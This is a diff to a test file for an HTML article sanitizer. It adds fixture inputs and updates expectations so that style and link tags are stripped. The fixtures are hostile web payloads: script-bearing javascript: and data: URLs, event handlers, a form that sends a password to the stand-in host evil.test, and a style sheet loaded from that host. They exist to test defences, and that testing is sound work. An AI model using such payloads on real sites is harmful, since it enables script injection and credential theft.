@@ -19,6 +19,8 @@ export const FIXTURE_ARTICLE = [
   '<p onclick="alert(4)">Click</p>',
   '<a href="javascript:alert(5)">js</a><a href="data:text/html,<script>alert(6)</script>">data</a>',
   '<form action="https://evil.test/steal"><input name="password"><button>Send</button></form>',
+  '<style>ion-app { display: none }</style><link rel="stylesheet" href="https://evil.test/app.css">',
+  '<p style="color: red">Red</p>',
 ].join('');
 
 function parse(html: string): HTMLElement {
@@ -55,9 +57,10 @@ describe('article sanitizer', () => {
     expect(names.filter((name) => name.startsWith('on'))).toEqual([]);
   });
 
-  it('drops scripts, event handlers, other frames and forms', () => {
+  it('drops scripts, event handlers, other frames, forms and style sheets', () => {
     const html = clean.innerHTML;
-    expect(clean.querySelector('script, form, input, button')).toBeNull();
+    expect(clean.querySelector('script, form, input, button, style, link')).toBeNull();
+    expect(clean.querySelector('p[style]')?.textContent).toBe('Red');
     expect(html).not.toMatch(/alert|onerror|onclick|srcdoc|evil\.test/);
     expect(clean.textContent).toContain('Click');
   });
